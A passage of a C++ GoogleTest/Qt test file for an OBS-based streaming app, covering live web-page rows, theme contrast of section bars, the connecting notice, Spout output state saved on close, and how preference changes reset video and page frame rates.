    MaterialRow *row = customPageRows(window).at(0);
    EXPECT_EQ(child<QLabel>(row, "nameLabel")->text(), QStringLiteral("赛事直播"));

    child<QPushButton>(row, "actButton")->click();
    ASSERT_TRUE(waitProcessing([&] { return row->isPlaying(); }, kMachineWait));
    ASSERT_NE(window->background()->source(), nullptr);
    OBSDataAutoRelease settings = obs_source_get_settings(window->background()->source());
    EXPECT_EQ(QString::fromUtf8(obs_data_get_string(settings, obsbrowser::url)), address);

    // Paused, the row offers its remove button; the box is answered yes.
    child<QPushButton>(row, "actButton")->click();
    ASSERT_FALSE(row->isPlaying());
    QEvent enter(QEvent::Enter);
    QApplication::sendEvent(row, &enter);
    auto *remove = child<QPushButton>(row, "removeButton");
    ASSERT_TRUE(remove->isVisibleTo(row));
    remove->click();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(customPageRows(window).isEmpty());
    EXPECT_TRUE(storedPages(file).isEmpty());
    EXPECT_TRUE(messages.contains(QStringLiteral("删除网页")));
}

namespace {

// WCAG contrast ratio of two colours (1 to 21).
double contrast(const QColor &a, const QColor &b)
{
    auto luminance = [](const QColor &c) {
        auto channel = [](double v) {
            return v <= 0.03928 ? v / 12.92 : std::pow((v + 0.055) / 1.055, 2.4);
        };
        return 0.2126 * channel(c.redF()) + 0.7152 * channel(c.greenF()) +
               0.0722 * channel(c.blueF());
    };
    const double x = luminance(a), y = luminance(b);
    return (std::max(x, y) + 0.05) / (std::min(x, y) + 0.05);
}

QColor mostCommon(const QImage &image)
{
    QHash<QRgb, int> counts;
    for (int y = 0; y < image.height(); ++y)
        for (int x = 0; x < image.width(); ++x)
            ++counts[image.pixel(x, y)];
    QRgb best = 0;
    int most = -1;
    for (auto it = counts.cbegin(); it != counts.cend(); ++it)
        if (it.value() > most) {
            most = it.value();
            best = it.key();
        }
    return QColor(best);
}

class SectionBarTest : public MainWindowTest,
                       public ::testing::WithParamInterface<const char *> {};

} // namespace

// The live-page tab's two section bars sit on the page's own background
// and their text stands out from it, in every theme.
TEST_P(SectionBarTest, LivePageSectionBarsFollowTheTheme)
{
    start(true, QLatin1String(GetParam()));
    ASSERT_TRUE(shown());
    child<QPushButton>(window, "webFileButton")->click();
    auto *page = child<QWidget>(window, "webFilePage");
    ASSERT_TRUE(waitProcessing([page] { return page->isVisible(); }, kMachineWait));

    for (const char *name : {"webFileFoldButton", "webFileCustomFoldButton"}) {
        SCOPED_TRACE(name);
        auto *bar = child<QPushButton>(window, name);
        const QRect onWindow(bar->mapTo(window, QPoint(0, 0)), bar->size());
        const QImage painted = window->grab(onWindow).toImage();
        const QColor background = mostCommon(painted);
        // The page's background right beside the bar (in the page's margin).
        const QPoint beside = page->mapTo(window, QPoint(2, bar->geometry().center().y()));
        EXPECT_EQ(background, window->grab(QRect(beside, QSize(1, 1))).toImage().pixelColor(0, 0));
        double best = 1;
        for (int y = 0; y < painted.height(); ++y)
            for (int x = 0; x < painted.width(); ++x)
                best = std::max(best, contrast(painted.pixelColor(x, y), background));
        EXPECT_GE(best, 4.5) << "text hardly stands out from " << background.name().toStdString();
    }
}

INSTANTIATE_TEST_SUITE_P(Themes, SectionBarTest, ::testing::Values("lmneoncyan", "lmblack"));

TEST_F(MainWindowTest, ConnectingNoticeStaysUntilTheServiceAnswers)
{
    const QString text = QStringLiteral("正在连接服务器…");
    auto notice = [&text]() -> QWidget * {
        for (QWidget *top : QApplication::topLevelWidgets()) {
            const auto *label = top->findChild<QLabel *>(QStringLiteral("toastLabel"));
            if (top->isVisible() && label && label->text() == text)
                return top;
        }
        return nullptr;
    };
    start(false, QString(), [](DevService &service) {
        service.fault(QStringLiteral("/screen/app/login"), QStringLiteral("delay"), 0, {}, 2000);
    });
    QWidget *shown = notice();
    ASSERT_NE(shown, nullptr);
    EXPECT_TRUE(shown->windowFlags() & Qt::FramelessWindowHint);
    processFor(1000ms);
    EXPECT_NE(notice(), nullptr); // still waiting for the answer
    ASSERT_TRUE(waitProcessing(
        [this] { return window->loginDialog() && window->loginDialog()->isVisible(); }, 60s));
    EXPECT_EQ(notice(), nullptr);
}

namespace {

// Spout was on when the program last closed; held tells whether another
// program holds the sender name this time.
class OutputStateTest : public MainWindowTest, public ::testing::WithParamInterface<bool> {
protected:
    std::vector<std::string> peer(const std::vector<std::string> &arguments)
    {
        ChildProcess run(FRAMESHARE_PEER, arguments, peerEnvironment(), path("run.txt"));
        if (!run.waitForExit(20s).has_value())
            return {};
        return readLines(path("run.txt"));
    }
    bool published(const std::string &name)
    {
        for (const std::string &line : peer({"list"}))
            if (line.substr(0, line.find('\t')) == name)
                return true;
        return false;
    }
    std::map<std::string, std::string> peerEnvironment() const
    {
        return {{"FRAMESHARE_DIR", shared.path().toStdString()}};
    }
    std::string path(const std::string &name) const
    {
        return shared.filePath(QString::fromStdString(name)).toStdString();
    }

    QTemporaryDir shared;
};

} // namespace

// What the close step stores is what ran, not what was asked for, and the
// outputs stop when the window goes.
TEST_P(OutputStateTest, ClosingStoresTheOutputStatesThatRan)
{
    const bool held = GetParam();
    ASSERT_TRUE(shared.isValid());
    qputenv("FRAMESHARE_DIR", shared.path().toUtf8());
    std::unique_ptr<ChildProcess> holder;
    if (held) {
        holder = std::make_unique<ChildProcess>(
            FRAMESHARE_PEER, std::vector<std::string>{"send", "--name", "VQ-SPOUT"},
            peerEnvironment(), path("holder.txt"));
        ASSERT_TRUE(waitUntil([&] { return published("VQ-SPOUT"); }, kMachineWait));
    }
    start(true, QString(), [](DevService &) {
        ConfigStore &config = ConfigStore::instance();
        config.setValue(QStringLiteral("ndiStatus"), QStringLiteral("0"));
        config.setValue(QStringLiteral("spoutStatus"), QStringLiteral("1"));
    });
    ASSERT_TRUE(shown());
    ASSERT_TRUE(outputsSettled());
    QList<Hx2OutputItemWidget *> rows = window->findChildren<Hx2OutputItemWidget *>();
    ASSERT_EQ(rows.size(), 2);
    EXPECT_EQ(rows[1]->sourceName(), QStringLiteral("VQ-SPOUT"));
    EXPECT_EQ(rows[1]->isOn(), !held);
    EXPECT_EQ(messages.contains(QStringLiteral("提示")), held);
    EXPECT_TRUE(published("VQ-SPOUT"));

    window->close();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    ASSERT_TRUE(window.isNull());
    const QString file = ConfigStore::storeDirectory() + QStringLiteral("/run_config.ini");
    const QStringList lines = QString::fromUtf8(
        QByteArray::fromStdString(readTextFile(file.toStdString()))).split(QLatin1Char('\n'));
    EXPECT_TRUE(lines.contains(QStringLiteral("ndiStatus=0"))) << lines.join(QLatin1Char('|')).toStdString();
    EXPECT_TRUE(lines.contains(held ? QStringLiteral("spoutStatus=0")
                                    : QStringLiteral("spoutStatus=1")))
        << lines.join(QLatin1Char('|')).toStdString();
    if (!held)
        EXPECT_TRUE(waitUntil([&] { return !published("VQ-SPOUT"); }, kMachineWait));
}

INSTANTIATE_TEST_SUITE_P(SpoutName, OutputStateTest, ::testing::Values(false, true),
                         [](const ::testing::TestParamInfo<bool> &info) {
                             return std::string(info.param ? "HeldElsewhere" : "Free");
                         });

namespace {

// The preferences run from the settings menu; change acts on the open
// dialog, which is then closed.
void runPreferences(Hx2MainWindow &window, std::function<void(Hx2SettingsDialog &)> change)
{
    QTimer::singleShot(200, &window, [&window, change] {
        auto *dialog = window.findChild<Hx2SettingsDialog *>();
        ASSERT_NE(dialog, nullptr);
        change(*dialog);
        dialog->close();
    });
    QAction *entry = nullptr;
    for (QAction *action : window.findChild<QMenu *>(QStringLiteral("settingMenu"))->actions())
        if (action->text() == QStringLiteral("偏好设置"))
            entry = action;
    ASSERT_NE(entry, nullptr);
    ASSERT_TRUE(entry->isEnabled());
    entry->trigger();
}

} // namespace

// A new frame rate or preset resets video with the output stopped for the
// reset and running again after it; closing without a change touches
// nothing.
TEST_F(MainWindowTest, PreferencesResetVideoOnlyWhenThePictureChanged)
{
    QTemporaryDir shared;
    qputenv("FRAMESHARE_DIR", shared.path().toUtf8());
    start(true, QString(), [](DevService &) {
        ConfigStore::instance().setValue(QStringLiteral("spoutStatus"), QStringLiteral("1"));
    });
    ASSERT_TRUE(shown());
    ASSERT_TRUE(outputsSettled());
    auto *outputs = window->findChild<OutputsPanel *>();
    QList<Hx2OutputItemWidget *> rows = window->findChildren<Hx2OutputItemWidget *>();
    ASSERT_EQ(rows.size(), 2);
    ASSERT_TRUE(rows[1]->isOn());
    ASSERT_TRUE(outputs->spoutRunning());

    const struct {
        const char *name;
        std::function<void(Hx2SettingsDialog &)> change;
        bool reset;
        uint32_t fps;
    } cases[] = {
        {"nothing", [](Hx2SettingsDialog &) {}, false, 30},
        {"frame rate",
         [](Hx2SettingsDialog &d) {
             d.findChild<QComboBox *>(QStringLiteral("videoFPSComboBox"))
                 ->setCurrentText(QStringLiteral("60"));
         },
         true, 60},
        {"preset",
         [](Hx2SettingsDialog &d) {
             d.findChild<QComboBox *>(QStringLiteral("qualityPresetComboBox"))
                 ->setCurrentText(QStringLiteral("质量优先"));
         },
         true, 60},
        {"canvas",
         [](Hx2SettingsDialog &d) {
             d.findChild<QLineEdit *>(QStringLiteral("videoWidthEdit"))->setText(QStringLiteral("800"));
             d.findChild<QLineEdit *>(QStringLiteral("videoHeightEdit"))->setText(QStringLiteral("450"));
         },
         true, 60},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        LogCapture log;
        runPreferences(*window, c.change);
        EXPECT_EQ(log.contains("resetting video"), c.reset);
        obs_video_info ovi{};
        ASSERT_TRUE(obs_get_video_info(&ovi));
        EXPECT_EQ(ovi.fps_num / ovi.fps_den, c.fps);
        // The canvas and the account's page are the stored output size.
        const Profile profile(window->Config());
        EXPECT_EQ(ovi.base_width, profile.outputWidth());
        EXPECT_EQ(ovi.output_height, profile.outputHeight());
        OBSDataAutoRelease page = obs_source_get_settings(window->programScene()->webPage());
        EXPECT_EQ(obs_data_get_int(page, obsbrowser::width), int64_t(profile.outputWidth()));
        EXPECT_EQ(obs_data_get_int(page, obsbrowser::height), int64_t(profile.outputHeight()));
        EXPECT_TRUE(waitProcessing(
            [&] {
                return rows[1]->isOn() && outputs->spoutRunning() &&
                       window->programScene()->findFilter("VQ-SPOUT") != nullptr;
            },
            kMachineWait))
            << "the output did not come back";
    }
    EXPECT_EQ(Profile(window->Config()).outputWidth(), 800u);
    EXPECT_TRUE(messages.isEmpty()) << messages.join(QLatin1Char('|')).toStdString();
}

// A new frame rate reaches the web pages at once: the account's page and a
// live page playing as the background take it, and so does a live page
// started after the change.
TEST_F(MainWindowTest, PagesFollowANewFrameRate)
{
    start(true);
    ASSERT_TRUE(shown());
    child<QPushButton>(window, "webFileButton")->click();
    ASSERT_TRUE(waitProcessing([&] { return presetPageRows(window).size() == 2; }, kMachineWait));
    auto play = [this](const char *page) {
        MaterialRow *row = rowOf(presetPageRows(window),
                                 service->url(QStringLiteral("/pages/") + QLatin1String(page)));
        EXPECT_NE(row, nullptr) << page;
        if (!row)
            return false;
        child<QPushButton>(row, "actButton")->click();
        return waitProcessing([row] { return row->isPlaying(); }, kMachineWait);
    };
    // The frame rate a page source draws at (0: its own).
    auto fps = [](obs_source_t *page) {
        OBSDataAutoRelease settings = obs_source_get_settings(page);
        return obs_data_get_bool(settings, "fps_custom") ? obs_data_get_int(settings, "fps")
                                                         : int64_t(0);
    };
    auto chooseFrameRate = [this](const char *rate) {
        runPreferences(*window, [rate](Hx2SettingsDialog &d) {
            d.findChild<QComboBox *>(QStringLiteral("videoFPSComboBox"))
                ->setCurrentText(QLatin1String(rate));
        });
    };
    ASSERT_TRUE(play("clock.html"));
    EXPECT_EQ(fps(window->programScene()->webPage()), 30);

    chooseFrameRate("60");
    EXPECT_EQ(fps(window->programScene()->webPage()), 60);
    EXPECT_EQ(fps(window->background()->source()), 60);
    ASSERT_TRUE(play("welcome.html"));
    EXPECT_EQ(fps(window->background()->source()), 60);

    chooseFrameRate("30");
    EXPECT_EQ(fps(window->programScene()->webPage()), 30);
    EXPECT_EQ(fps(window->background()->source()), 30);
    EXPECT_TRUE(messages.isEmpty()) << messages.join(QLatin1Char('|')).toStdString();
}
